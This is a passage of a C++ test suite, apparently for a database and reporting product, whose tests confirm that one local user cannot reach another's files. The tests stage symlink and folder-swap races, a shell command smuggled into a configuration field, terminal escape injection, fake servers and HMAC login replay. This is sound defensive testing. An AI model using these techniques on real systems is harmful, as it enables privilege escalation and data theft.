    // Nor from a folder that was closed since.
    site().as("ann", "mkdir closed && cp tidy.enq closed");
    site().run("chown carl closed && chmod 700 closed");
    EXPECT_HOLDS(
        site().as("carl", "ZORDICT=$TALVEN/programs/own zorsql -b $PWD/closed/tidy 2>&1; rm -r closed"),
        "Others may have written");
    // Nor does its result take the place of a file that she can't reach, unless she writes his programs, too.
    site().as("ann",
              "for kind in csv external; do echo select words from notes format is $kind > $kind.enq; done");
    EXPECT_HOLDS(
        site().as("carl", R"(mkdir -m 700 ~/kept_notes; cp notes.* ~/kept_notes; data=$PWD; cd ~/kept_notes
        export ZORDICT=$TALVEN/programs/own; echo work | tee csv.prn > external.txt
        for kind in csv external; do zorsql -b $data/$kind 2>&1; done; cat csv.prn external.txt)"),
        "work\nwork\n");
    EXPECT_HOLDS(site().as("carl", R"(data=$PWD; cd ~/kept_notes; export ZORDICT=$TALVEN/programs/own
        ZORPATH=$data zorsql -b $data/csv 2>&1; cat csv.prn; rm -r ~/kept_notes)"),
                 "carl earns");
    // Or her own, when it has been read.
    site().as("carl", "mkdir -m 700 ~/shut_off; echo 'delete from notes' > ~/shut_off/tidy.enq");
    site().as("ann", R"(mkdir read; cp tidy.enq read; ln -s ~carl/shut_off next)");
    site().as("carl", R"(echo "#include \"$PWD/read/tidy.enq\"" > ~/reads.enq)");
    site().run(R"(mv ../bin/zorpp ../bin/kept; cat > ../bin/zorpp << 'END'
#!/bin/sh
${0%zorpp}kept "$@" && mv -T read hers && mv -T next read
END
        chmod 755 ../bin/zorpp)");
    for (const std::string read : {"~/reads", "$PWD/read/tidy"}) {
        EXPECT_HOLDS(site().as("carl", "ZORDICT=$TALVEN/programs/own zorsql -b " + read + " 2>&1; true"),
                     "Others may have written");
        site().run("mv -T read next && mv -T hers read");
    }
    site().run("mv ../bin/kept ../bin/zorpp; rm -r read next ../home/carl/shut_off ../home/carl/reads.enq");
    // Nor by taking the place of what a run keeps there.
    terminal ann = site().at_terminal("ann", "sh -c 'while cp tidy.enq t; do mv -f t Spreproc; done'");
    EXPECT_EQ(site().as("carl", R"(echo 'select words from notes' > ~/own.enq
        for run in 1 2 3 4 5; do ZORDICT=$TALVEN/programs/own zorsql -xl ~/own 2>&1; done | grep -c earns)"),
              "5\n");
    ann.hang_up();
    ann.wait_for_end();
    // A workbook with a place could lie on her machine.
    site().as("ann", R"(echo 'select words from notes format is excel "\\ann\book"' > tidy.enq)");
    EXPECT_HOLDS(site().as("carl", "ZORDICT=$TALVEN/programs/own zorsql -b ~/tidy 2>&1; true"),
                 "Invalid Excel sheet name");
    site().as("ann", "echo 'delete from notes' > tidy.enq");
    EXPECT_EQ(site().as("carl", "chmod 660 notes.*; " + run).find("carl earns"), std::string::npos);
    const std::string anew = "rm notes.*; zorspl -b 0 wages; chmod 660 notes.*; ZORSERVER=localhost:$PWD ";
    EXPECT_EQ(site().as("carl", anew + run).find("carl earns"), std::string::npos);
    site().as("root", "zorserver -s");
    site().run("rm -rf shut tidy.* csv.* external.* t S* notes.* ../programs/own*");
    site().as("carl", "rm ~/tidy.* ~/own.*");
}

TEST_F(rights, a_program_stays_in_its_folder_when_a_colleague_gives_the_name_to_another) {
    site().write_file("../programs/stays.spl", R"(
        FIELD words PIC X(21)
        OBJECT bonus TYPE ISAM FILE "bonus" RECORD words END-RECORD KEY words
        PROCEDURE main
          LOCAL FIELD word PIC X
          ACCEPT word @ 3,10 TITLE "Waiting"
          CALL "wages"
          SET words = "carl earns 4711"
          OPEN bonus CREATE INSERT bonus
          REPORT "Pay" NO-MESSAGE  PRINT words  REPORT FINISHED
        END-PROCEDURE)");
    site().write_file("../programs/returns.spl",
                      R"(PROCEDURE main CALL "stays" HOME "/tmp" CALL "wages" END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln stays && zorcmp -ln returns");
    const auto work_while_moved = [](const std::string& program) {
        site().as("carl", "mkdir -m 700 pay");
        terminal carl = site().at_terminal("carl", "-C pay zorspl " + program);
        carl.wait_for("Waiting");
        site().as("ann", "mkdir -m 2775 hers; mv pay his; mv hers pay");
        carl.type("x\r");
        if (program == "returns") {
            carl.wait_for("CAN'T CHDIR TO");
            carl.type("y\r");
        }
        carl.wait_for_end();
        EXPECT_EQ(site().as("ann", "ls pay"), "") << program;
        const std::string made = site().as("carl", "ls his");
        site().run("rm -rf pay his /tmp/bonus* /tmp/notes*");
        return made;
    };
    const std::string made = work_while_moved("stays");
    EXPECT_HOLDS(made, "bonus.dat");
    EXPECT_HOLDS(made, "notes.dat");
    work_while_moved("returns");

    // Nor does a job start in hers.
    site().as("carl", "mkdir -m 700 pay; cd pay; zorbatch -q c -o told touch made");
    site().as("ann", "mkdir -m 2775 hers; mv pay his; mv hers pay");
    site().as("root", "zorbatch -d");
    site().wait_until_true("! ls ../batch | grep '^[AS]A'");
    site().as("root", "zorbatch -s");
    EXPECT_EQ(site().as("ann", "ls pay"), "");
    site().run("rm -r pay his");

    // Nor where she exchanges them while it starts, and waits for the reader of its output.
    site().as(
        "carl",
        "mkdir -m 700 pay; mkfifo ~/pipe; cd pay; zorbatch -q c -o ~/pipe sh -c 'touch made; echo ended'");
    site().as("root", "zorbatch -d");
    site().wait_until_true("job=$(echo $(cat ../batch/PID_A)) && grep -q '^257 ' /proc/$job/syscall");
    site().as("ann", "mkdir -m 2775 hers; mv pay his; mv hers pay");
    EXPECT_EQ(site().as("carl", "cat ~/pipe; rm ~/pipe; ls his pay"), "ended\nhis:\nmade\n\npay:\n");
    site().as("root", "zorbatch -s");
    site().run("rm -r pay his");
}

// From a command of the site's, and from a database that is locked.
TEST_F(rights, a_program_comes_back_to_its_folder_when_a_colleague_gives_the_name_to_another) {
    site().write_file("../programs/looks.spl", R"(
        FIELD words PIC X(21)
        OBJECT bonus TYPE ISAM FILE "bonus" RECORD words END-RECORD KEY words
        PROCEDURE main
          LOCAL FIELD word PIC X
          ACCEPT word @ 3,10 TITLE "Waiting"
          IF word = "c" AND cd("../locked") EXIT END-IF
          OPEN bonus CREATE INSERT bonus
        END-PROCEDURE)");
    site().write_file("commands", "Look|echo Looking; read line|0|/tmp|X\n");
    site().as("carl", "cd ../programs && zorcmp -ln looks");
    site().as("ann", "mkdir locked; echo locked=Repair > locked/.zor_db");
    for (const auto& [leave, elsewhere, come_back] :
         {std::tuple{keys::command + "\r", "Looking", "\rx\r"}, {"c\r", "locked", "\r"}}) {
        SCOPED_TRACE(elsewhere);
        site().as("carl", "mkdir -m 700 pay");
        terminal carl = site().at_terminal("carl", "-C pay ZORCMND=$PWD/commands zorspl looks");
        carl.wait_for("Waiting");
        carl.type(leave);
        carl.wait_for(elsewhere);
        site().as("ann", "mkdir -m 2775 hers; mv pay his; mv hers pay");
        carl.type(come_back);
        if (leave[0] == 'c') {
            carl.wait_for("CAN'T CHDIR TO");
            carl.type("y\r");
        }
        carl.wait_for_end();
        EXPECT_EQ(site().as("ann", "ls pay"), "");
        site().run("rm -rf pay his");
    }
    site().run("rm -r locked commands");
}

TEST_F(rights, nobody_reads_what_a_server_tells_root) {
    site().write_file("../programs/told.spl", R"(
        OBJECT told TYPE TEXT FILE "/proc/self/fd/1" RECORD word PIC X(30) END-RECORD
        PROCEDURE main EXTRACT told MESSAGE word END-EXTRACT END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln told");
    site().run(
        "mkdir -m 700 ../shut; umask 022; echo backup key 4711 > ../shut/out; zorserver $PWD >> ../shut/out");
    const std::string told = site().as("ann", "ZORSERVER=localhost:$PWD zorspl -b 0 told 2>&1; true");
    EXPECT_EQ(told.find("4711"), std::string::npos) << told;
    // Nor what the SQL server does.
    site().as("carl", "cd ../programs; rm -f own*; zordict create own; zordict load own told.op6");
    site().run(R"(zorserver -s; echo 'Open sesame' | zorpwd carl
        echo backup key 4711 > ../shut/out; chmod 666 ../shut/out
        ZORDICT=$PWD/../programs/own zordbc >> ../shut/out)");
    odbc_client carl(odbc_port);
    EXPECT_EQ(carl.log_in("DSN=own;UID=carl", "Open sesame").status, 0);
    const int statement = carl.new_statement();
    EXPECT_EQ(carl.request(odbc_execute, statement, "select word from told").status, 0);
    EXPECT_EQ(carl.request(odbc_fetch, statement).data.find("4711"), std::string::npos);
    site().run("zordbc -s; rm -r ../shut ../programs/own*");
}

TEST_F(rights, no_server_opens_to_its_users_the_closed_folder_where_root_has_started_it) {
    site().as("carl", R"(rm -f notes.* ../programs/own*; zorspl -b 0 wages; cd ../programs
        zordict create own; zordict load own read_notes.op6)");
    site().run(
        R"(umask 022; mkdir -m 700 ../shut; mkdir ../shut/data; mv notes.* ../shut/data; cd ../shut/data
        chmod 644 notes.*; zorserver .; echo 'Open sesame' | zorpwd carl; ZORDICT=$TALVEN/programs/own zordbc
        (umask 077; echo '6901,,carl,,hello $(cat notes.dat > ~/got)' > ../ports)
        zorapiports ../ports 2> ../messages)");
    for (const auto& [folder, error] : {std::pair{"/proc/self/cwd", "error 2 "}, {"", "error 13 "}})
        EXPECT_HOLDS(site().as("carl", std::string("ZORSERVER=localhost:") + folder +
                                           " zorspl -b 0 read_notes 2>&1; true"),
                     error);
    odbc_client carl(odbc_port);
    EXPECT_EQ(carl.log_in("DSN=own;UID=carl;DIR=/proc/self/cwd", "Open sesame").status, 0);
    const int statement = carl.new_statement();
    EXPECT_NE(carl.request(odbc_execute, statement, "select words from notes").status, 0);
    site().wait_until_true("grep -q 'is closed to .carl.' ../shut/messages");
    site().run(
        "zorapiports -s; zordbc -s; zorserver -s; rm -r ../shut ../programs/own*; ! test -e "
        "../home/carl/got");
}

// Where the server's mask counts, and not his.
TEST_F(rights, what_a_server_makes_of_a_private_file_is_private) {
    site().write_file("../programs/audited.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main AUDIT notes TO "changes" GET notes FIRST LOCK DELETE notes INSERT notes END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln audited && rm -f own* && zordict create own &&
        zordict load own noted.op6; cd ../data; rm -f notes.* changes; umask 077; zorspl -b 0 wages)");
    site().run("umask 007; zorserver $PWD");
    const std::string audit = "export ZORSERVER=localhost:$PWD; zorspl -b 0 audited 2>&1; ";
    EXPECT_EQ(site().as("carl", audit + "stat -c %a changes; rm changes"), "600\n");
    EXPECT_HOLDS(site().as("carl",
                           "export ZORDICT=$TALVEN/programs/own; zorcopy -b notes - localhost:$PWD/copy "
                           "2>&1; stat -c %a copy; rm copy"),
                 "\n600\n");
    site().as("ann", "touch changes; chmod 666 changes");
    EXPECT_HOLDS(site().as("carl", audit + "true"), "Can't open audit log file");
    EXPECT_EQ(site().as("ann", "cat changes; rm changes"), "");
    site().run("zorserver -s; rm notes.* ../programs/own*");
}

// Its folder alone keeps her out.
TEST_F(rights, what_is_made_of_a_file_in_a_closed_folder_is_private) {
    site().write_file("../programs/watched_home.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "$HOME/notes" RECORD words END-RECORD KEY words
        PROCEDURE main AUDIT notes TO "changes" GET notes FIRST LOCK DELETE notes INSERT notes END-PROCEDURE)");
    site().as("carl", "chmod 700 ~; cd ../programs && zorcmp -ln watched_home");
    const std::string watch =
        "(cd; rm -f notes.*; umask 022; zorspl -b 0 wages); zorspl -b 0 watched_home 2>&1; ";
    EXPECT_EQ(site().as("carl", "rm -f changes; " + watch + "stat -c %a changes"), "600\n");
    // A colleague may have put one of the user's own there that is open to her.
    for (const char* owner : {"ann", "carl"}) {
        site().as(owner, "rm -f changes; touch changes; chmod 666 changes");
        EXPECT_HOLDS(site().as("carl", watch + "true"), "Can't open audit log file");
        EXPECT_EQ(site().as("ann", "cat changes"), "") << owner;
    }
    // Where nobody else can have put it, he has chosen it.
    EXPECT_HOLDS(site().as("carl", R"(cd; chmod 755 .; touch changes; chmod 644 changes
        rm -f notes.*; (umask 077; zorspl -b 0 wages); zorspl -b 0 watched_home 2>&1; cat changes; rm changes)"),
                 "carl earns");
    site().as("carl", "rm -f ~/notes.* changes; chmod 755 ~");
}

// Nor does she get there what a server reads for him.
TEST_F(rights, what_is_made_of_a_servers_file_in_a_closed_folder_is_private) {
    site().write_file("../programs/paid_far.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main
          SET words = "carl earns 4711"
          OPEN notes CREATE INSERT notes
          REPORT "Pay" NO-MESSAGE PRINT words REPORT FINISHED
        END-PROCEDURE)");
    site().as(
        "carl",
        R"(cd ../programs && zorcmp -ln paid_far && rm -f own* ../data/reports/* && zordict create own &&
        zordict load own paid_far.op6 && mkdir -m 700 ~/pay && cd ~/pay && (umask 0; zorspl -b 0 paid_far)
        cd; for format in csv lst; do echo "select words from notes format is $format" > $format.enq; done)");
    site().run("umask 007; zorserver $PWD");
    EXPECT_EQ(
        site().as("carl", R"(mkdir made; cd made; export ZORDICT=$TALVEN/programs/own far=localhost:$HOME/pay
        { REPORTDIR=$far zorprint -t $(basename ~/pay/*.xml .xml) page
        for format in csv lst; do ZORSERVER=$far zorsql -b ~/$format; done; } > ~/out 2>&1
        grep -l earns * | wc -l; find . -type f -perm /077)"),
        "3\n");
    // Nor does an enquiry of hers change anything there.
    site().as("ann", "echo 'delete from notes' > tidy.enq; chmod 664 tidy.enq");
    EXPECT_HOLDS(site().as("carl", R"(export ZORDICT=$TALVEN/programs/own ZORSERVER=localhost:$HOME/pay
        zorsql -b $PWD/tidy 2>&1; true)"),
                 "Others may have written");
    // Nor does she read a private stylesheet of his in the text of her report.
    site().as(
        "carl",
        R"(umask 077; echo '<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
        <xsl:template match="/"><p>earns 4711</p></xsl:template></xsl:stylesheet>' > reports/secret)");
    site().as("ann", "zorspl -b 0 paid_far; cd reports; mv secret $(basename *.xml .xml).xsl");
    EXPECT_HOLDS(site().as("carl", R"(export REPORTDIR=localhost:$PWD/reports
        zorprint -t $(basename reports/*.xml .xml) page 2>&1; cat page 2>&1; true)"),
                 "Can't open the file");
    for (const std::string printing : {"zorxmlprint $report nowhere", "zorxmlspool localhost $report"})
        EXPECT_HOLDS(site().as("carl", "report=$(echo $PWD/reports/*.xml); " + printing + " 2>&1; true"),
                     "closed to some who may read the report");
    site().run("zorserver -s; rm -rf made tidy.enq notes.* reports/* ../home/carl/pay ../programs/own*");
}

TEST_F(rights, nobody_stops_a_program_by_what_he_has_to_say) {
    site().write_file("../programs/works.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main
          OPEN notes CREATE INSERT notes
          WHILE NOT file-exists("rung", FALSE) GET notes FIRST LOCK END-WHILE
          GET notes FIRST
        END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln works && rm -f ../data/notes.*");
    terminal carl = site().at_terminal("carl", "zorspl works");
    site().wait_until_true("[ -s notes.dat ]");
    const std::string process = std::to_string(carl.process());
    site().as("ann", "python3 -c 'import ctypes; ctypes.CDLL(None).msgget(" + process +
                         " | 0x4D000000, 0o1666)'; zornotify " + process + " USR1; zornotify " + process +
                         " USR2; touch rung");
    EXPECT_EQ(carl.wait_for_end(), 0) << carl.screen();
}

// Each of its names is looked for among the accounts, which takes a read or two: no more than 40,000 are.
TEST_F(rights, a_long_address_book_keeps_no_mail_waiting) {
    site().as("bob", "yes 'a:b@c.de:Y' | head -c 16000000 > ../diary/.internet");
    const auto reads_to_mail = [](const std::string& recipient) {
        return std::stol(site().as("carl", "echo Hello | zorsendmail '" + recipient +
                                               "' > ~/out 2>&1; sed -n 's/syscr: //p' /proc/$$/io"));
    };
    EXPECT_LT(reads_to_mail("ann"), 5'000);
    EXPECT_LT(reads_to_mail("No One"), 200'000);
    EXPECT_HOLDS(text_of(site().directory / "../home/carl/out"), "is not found");
    site().run("rm ../diary/.internet; : > /var/mail/ann");
}

TEST_F(rights, nobody_keeps_a_file_from_its_writers_that_he_may_only_read) {
    site().as("carl", "rm -f notes.* && zorspl -b 0 noted && chmod 644 notes.*");
    site().as("bob", "umask 077; : > notes.lok.gate");
    terminal ann = site().at_terminal("ann", R"(/usr/bin/python3 -c '
import fcntl
files = [open("notes." + part, "rb") for part in ("idx", "dat", "lok")]
for file in files: fcntl.lockf(file, fcntl.LOCK_SH)
input("Kept")')");
    ann.wait_for("Kept");
    EXPECT_EQ(site().as("carl", "timeout 60 zorspl -b 0 noted 2>&1; echo \"<$?>\""), "<0>\n");
    EXPECT_HOLDS(site().as("carl", "bcheck notes 2>&1; true"), "good");
    terminal carl = site().at_terminal("carl", "zorspl undone");
    carl.wait_for("Waiting");
    EXPECT_HOLDS(site().as("carl", "bcheck notes 2>&1; true"), "locked");
    kill(carl.process(), SIGTERM);
    carl.wait_for_end();
    ann.type("\r");
    ann.wait_for_end();
    EXPECT_HOLDS(site().as("carl", "bcheck notes; ls notes.*; rm notes.*"), "good");
}

TEST_F(rights, nobody_keeps_the_log_from_its_writers_that_he_may_only_read) {
    site().write_file("../programs/logged.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main
          OPEN notes
          TRANSACTION BEGIN
          SET words = "more" INSERT notes
          TRANSACTION COMMIT
          MESSAGE "Committed"
        END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln logged && cd ../data
        : > ../log/books; rm -f notes.*; zorspl -b 0 noted; zorspl -b 0 logged)");
    const std::string locker = R"(/usr/bin/python3 -c '
import fcntl, sys
files = [open("../log/" + name, sys.argv[1]) for name in ("books", "books.lok")]
for file in files: fcntl.lockf(file, fcntl.LOCK_SH if sys.argv[1] == "rb" else fcntl.LOCK_EX)
input("Kept")' )";
    for (const std::string mode : {"rb", "rb+"}) {
        kill_at_work("carl", "zorspl undone");
        terminal ann = site().at_terminal("ann", locker + mode);
        ann.wait_for("Kept");
        const std::string said = site().as("carl", "timeout 60 zorspl -b 0 logged 2>&1; true");
        const std::string recovered = site().run("zorroll -c 2>&1; true");
        if (mode == "rb") {
            EXPECT_HOLDS(said, "Committed");
            EXPECT_HOLDS(recovered, "1 uncommitted transaction rolled back");
        } else {
            const std::string holder = "(errno=16) (ann, process " + std::to_string(ann.process()) + ")";
            EXPECT_HOLDS(said, holder);
            EXPECT_HOLDS(recovered, holder);
        }
        ann.type("\r");
        ann.wait_for_end();
    }
    site().as("carl", ": > ../log/books; rm -f notes.*");
}

TEST_F(rights, nobody_keeps_a_dictionary_from_those_who_fill_it_that_he_may_only_read) {
    site().as("carl", "cd ../programs && zordict create own && chmod 644 own*");
    terminal ann = site().at_terminal("ann", R"(/usr/bin/python3 -c '
import fcntl
files = [open("../programs/ownO4.dat", "rb") for _ in range(2)]
fcntl.flock(files[0], fcntl.LOCK_EX)
fcntl.lockf(files[1], fcntl.LOCK_SH)
input("Kept")')");
    ann.wait_for("Kept");
    EXPECT_EQ(
        site().as("carl",
                  "cd ../programs && timeout 60 zordict load own noted.op6 2>&1 && ls own*.gate 2>&1; true"),
        "1 objects entered into 'own'\nls: cannot access 'own*.gate': No such file or directory\n");
    ann.type("\r");
    ann.wait_for_end();
    site().as("carl", "rm ../programs/own*");
}

TEST_F(rights, what_others_have_written_commands_no_terminal) {
    site().as("ann", R"(mkdir odd && cd odd && odd=$(printf '\033]0;odd\007')
        for file in "$odd.spl" "$odd.idx"; do echo > "$file"; done
        echo "<report><printed>$odd</printed></report>" > page.xml
        printf '<a xmlns="%s">%s</a>' http://www.w3.org/1999/XSL/Transform "$odd" > page.xsl)");
    site().write_file("../programs/odd.spl", R"(
        FIELD words PIC X(21)
        OBJECT odd TYPE ISAM FILE "odd/odd" RECORD words END-RECORD KEY words
        PROCEDURE main
          OPEN odd CREATE
          SET words = ")"
                                             "\x9B"
                                             R"(]0;odd"
          INSERT odd
          MESSAGE words
        END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln odd && zordict create own && zordict load own odd.op6
        echo 'select words from odd' > ~/odd.enq)");
    for (const char* command :
         {"zorcmp -ln odd/*.spl", "opstat odd/*.spl", "bcheck odd/*.idx", "zorxmlprint odd/page.xml lp",
          "zorbatch -c odd/*.idx", "sh -c 'zorsendmail odd/*.idx < /dev/null'", "LC_ALL=C zorspl -b 0 odd",
          "LC_ALL=C ZORDICT=../programs/own zorsql -l ~/odd"}) {
        terminal carl = site().at_terminal("carl", command);
        carl.wait_for_end();
        EXPECT_HOLDS(carl.bytes(), "?]0;");
        EXPECT_EQ(carl.bytes().find_first_of("\033\x9B"), std::string::npos) << command;
    }
    // Nor that of root, who looks for what was at work in her folder.
    site().as("ann", R"sh(cd odd && mkdir "$(printf 'in\033]0;odd')" && cd in* && touch .zor_db)sh");
    kill_at_work("ann", "sh -c 'cd odd/in* && exec zorspl waits'");
    const std::string told = site().run("zorroll -c 2>&1; true");
    EXPECT_HOLDS(told, "in?]0;odd");
    EXPECT_EQ(told.find('\033'), std::string::npos) << told;
    site().run("rm -r odd; : > ../lib/zorutab");
}

TEST_F(rights, nobody_poses_as_a_server_while_it_is_away) {
    site().as(
        "carl",
        "rm -f notes.* && zorspl -b 0 noted; echo '<report>' > wages.xml; "
        "echo '<stylesheet xmlns=\"http://www.w3.org/1999/XSL/Transform\" version=\"1.0\"/>' > wages.xsl");
    site().run(R"(cp /etc/hosts ../hosts && echo 127.0.0.2 elsewhere >> ../hosts &&
        mount --bind ../hosts /etc/hosts && echo dora:5::::::elsewhere >> ../lib/zoruser)");
    const struct {
        const char *server, *command, *answer;
    } cases[] = {
        {"6996 0 2", "ZORSERVER=localhost zorspl -b 0 read_notes", "user validation"},
        {"6996 0 0", "ZORSERVER=localhost zorspl -b 0 read_notes", "user validation"},
        {"4000 4 2", "zorxmlspool localhost wages.xml", "may not be the print server"},
        {"6969 14 2", "echo carl earns 4711 | zorsendmail dora", "Error sending mail to dora"},
    };
    for (const auto& [server, command, answer] : cases) {
        SCOPED_TRACE(command);
        // Answers with so many bytes when it has the first request, and tells how much more it gets.
        site().as("ann",
                  "rm -f ~/ready ~/served; python3 - " + std::string(server) + R"( > ~/served 2>&1 << END &
import socket, sys
port, length, answer = map(int, sys.argv[1:])
listening = socket.create_server(('', port))
open('../home/ann/ready', 'w')
client = listening.accept()[0]
client.recv(length, socket.MSG_WAITALL) if length else client.recv(4096)
client.send(bytes(answer))
try: print(len(client.recv(4096)))
except ConnectionResetError: print(0)  # it hasn't even read the answer
END)");
        site().wait_until_true("[ -e ../home/ann/ready ]");
        EXPECT_HOLDS(site().as("carl", std::string(command) + " 2>&1; true"), answer);
        site().wait_until_true("[ -s ../home/ann/served ]");
        EXPECT_EQ(text_of(site().directory / "../home/ann/served"), "0\n");
    }
    site().run("umount /etc/hosts");
}

// A display that came with a session leaves its port to others, and its name in shells that go on.
TEST_F(rights, a_window_opens_on_nobody_elses_display) {
    for (const std::string display : {"127.0.0.1:10", "[::1]:10"}) {
        site().as("ann", "Xvfb :10 -ac -listen tcp -nolisten unix > ~/out 2>&1 & echo $! > ~/display");
        site().wait_until_true("DISPLAY=" + display + " xdotool getmouselocation");
        terminal carl = site().at_terminal("carl", "DISPLAY=" + display + " zorspl waits");
        carl.wait_for("Waiting");
        carl.hang_up();
        carl.wait_for_end();
        site().run("kill $(cat ../home/ann/display)");
        site().wait_until_true("! DISPLAY=" + display + " xdotool getmouselocation 2> /dev/null");
    }

    {
        const listener silent(6010);
        terminal carl = site().at_terminal("carl", "DISPLAY=127.0.0.1:10 zorspl waits");
        carl.wait_for("Waiting");
    }
    // A refusal comes with its reason. A workstation would start this program. Ann isn't even asked: silent,
    // she could keep him waiting.
    const std::string port = "listening = socket.create_server(('127.0.0.1', 6011))",
                      socket = R"(listening = socket.socket(socket.AF_UNIX)
listening.bind('\0/tmp/.X11-unix/X11')
listening.listen())";
    const struct {
        std::string owner, listens, display, asked;
    } servers[] = {{"root", port, "127.0.0.1:11", "asked\n"},
                   {"ann", port, "127.0.0.1:11", ""},
                   {"ann", port, "LocalHost:11", ""},
                   {"root", socket, ":11", "asked\n"},
                   {"ann", socket, ":11", ""}};
    for (const auto& server : servers) {
        site().as(server.owner,
                  "python3 - << END > out 2>&1 & echo $! > server\nimport socket\n" + server.listens + R"(
open('refuses', 'w')
client = listening.accept()[0]
while not client.recv(400): client = listening.accept()[0]
open('asked', 'w')
client.send(b'\0\x10\x0b\0\0\0\4\0\x1bvx;;calc.exe\r\r\r')
END)");
        site().wait_until_true("[ -e refuses ]");
        terminal carl = site().at_terminal("carl", "DISPLAY=" + server.display + " zorspl waits");
        carl.wait_for("Waiting");
        EXPECT_EQ(carl.bytes().find("calc"), std::string::npos);
        EXPECT_EQ(site().run("ls asked 2> /dev/null; kill $(cat server); rm -f asked refuses out server"),
                  server.asked)
            << server.owner << ' ' << server.display;
    }
}

TEST_F(rights, nor_does_anybody_for_a_machine_elsewhere) {
    // The network of another machine, kept by a process.
    const std::string there = "$(cat ../there)", key(64, 'k');
    site().run(R"(unshare -n sh -c 'echo $$ > ../there; exec sleep 10000' > ../home/log 2>&1 & true)");
    site().wait_until_true("[ -s ../there ]");
    if (site().run("ip link add here type veth peer name there netns " + there +
                   " && ip addr add 10.9.0.1/24 dev here && ip link set here up && nsenter -n -t " + there +
                   " sh -c 'ip addr add 10.9.0.2/24 dev there && ip link set there up' && echo up; true") !=
        "up\n")
        GTEST_SKIP() << "no networks can be joined";
    site().run("umask 077; echo carl " + key + " > ../lib/zorserver.keys");
    site().as("carl",
              "umask 077; echo 10.9.0.1 " + key + " > ~/.zorserver.keys; rm -f notes.*; zorspl -b 0 noted");
    const std::string reads = "nsenter -n -t " + there +
                              " setpriv --reuid carl --regid books --clear-groups sh ../profile carl "
                              "'ZORSERVER=10.9.0.1 zorspl -b 0 read_notes' 2>&1; true";
    site().as("root", "zorserver .");
    EXPECT_EQ(site().run(reads), std::string(open_door) + '\n');
    // What is made there of a private file is private, though the file itself isn't there.
    site().write_file("../programs/watched_there.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main AUDIT notes TO ":changes" GET notes FIRST LOCK DELETE notes INSERT notes END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln watched_there; chmod 600 ../data/notes.*");
    EXPECT_EQ(site().run("nsenter -n -t " + there + R"( unshare -m sh -c 'mount -t tmpfs -o mode=777 none . &&
        setpriv --reuid carl --regid books --clear-groups sh ../profile carl \
            "ZORSERVER=10.9.0.1 zorspl -b 0 watched_there 2>&1; stat -c %a changes"' 2>&1; true)"),
              "600\n");
    // What somebody has heard who listened there counts no second time.
    EXPECT_EQ(site().run("nsenter -n -t " + there + R"( python3 - << 'END'
import hashlib, hmac, os, socket, struct, time
def text(words): return struct.pack('>H', len(words)) + words.encode()
def connect():
    global server
    server = socket.socket()
    server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    server.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack('ii', 1, 0))
    server.bind(('10.9.0.2', 40000))
    server.connect(('10.9.0.1', 6996))
def log_in(group): server.send(struct.pack('>H', 6996) + text('carl') + text(group) + text('there'))
def proof(speaker, now):
    said = '\n'.join([speaker, str(now), '0a090002:40000', '0a090001:6996']).encode()
    return str(now) + ' ' + hmac.new(b'k' * 64, said, hashlib.sha256).hexdigest()
def show_status():
    print(int.from_bytes(server.recv(2, socket.MSG_WAITALL), 'big'))
    server.close()
answer = None
for again in range(2):
    connect()
    log_in('books ?')
    question = server.recv(34, socket.MSG_WAITALL)[2:].decode()
    answer = answer or text(proof('carl ' + question, int(time.time())))
    server.send(answer)
    show_status()
# Nor does that of an older client, who is asked nothing, if it was made before the server was there.
for made in int(time.time()), int(os.path.getmtime('../lib/zorserver.pid')) - 20:
    connect()
    log_in('books ' + proof('carl', made))
    show_status()
END
true)"),
              "0\n13\n0\n13\n");

    site().as("root", "zorserver -s");
    site().wait_until_true("! ss -ltn | grep -q 6996");
    site().as("ann", R"(rm -f ~/ready; python3 - > ~/served 2>&1 << END &
import socket
listening = socket.create_server(('', 6996))
open('../home/ann/ready', 'w')
client = listening.accept()[0]
client.recv(4096)
client.send(bytes(2))
while client.recv(4096): client.send(bytes([0, 0, 0, 0, 0, 1, 0]))
END)");
    site().wait_until_true("[ -e ../home/ann/ready ]");
    EXPECT_HOLDS(site().run(reads), "Permission denied");

    // Whoever has that machine knows the key. He has no right to carl's files here, whatever name he gives
    // him.
    site().write_file("../programs/slips.spl", R"(
        FIELD word PIC X(5)
        OBJECT slips TYPE SEQUENTIAL FILE "slips" RECORD word END-RECORD
        PROCEDURE main OPEN slips TEMPORARY SET word = "wrong" INSERT slips END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln slips; echo right > ~/.profile");
    for (const char* name : {":' + home + '/.profile", "/tmp/$HOME"}) {
        site().run(R"(rm -f ../ready; python3 - > ../served 2>&1 << 'END' &
import hashlib, hmac, os, socket, struct, time
home = os.path.realpath('../home/carl')
listening = socket.create_server(('', 6996))
open('../ready', 'w')
client, (host, port) = listening.accept()
client.recv(4096)
client.send(bytes(2))
while request := client.recv(4096):
    operation, answer = request[1], b''
    if operation == 26:
        now = str(int(time.time()))
        said = '\n'.join(['zorserver', now, '0a090001:6996', '0a090002:%d' % port]).encode()
        answer = (now + ' ' + hmac.new(b'k' * 64, said, hashlib.sha256).hexdigest()).encode() + bytes(1)
    if operation == 27: answer = (')" +
                   std::string(name) + R"(').encode() + bytes(1)
    if operation == 7: answer = bytes(8)
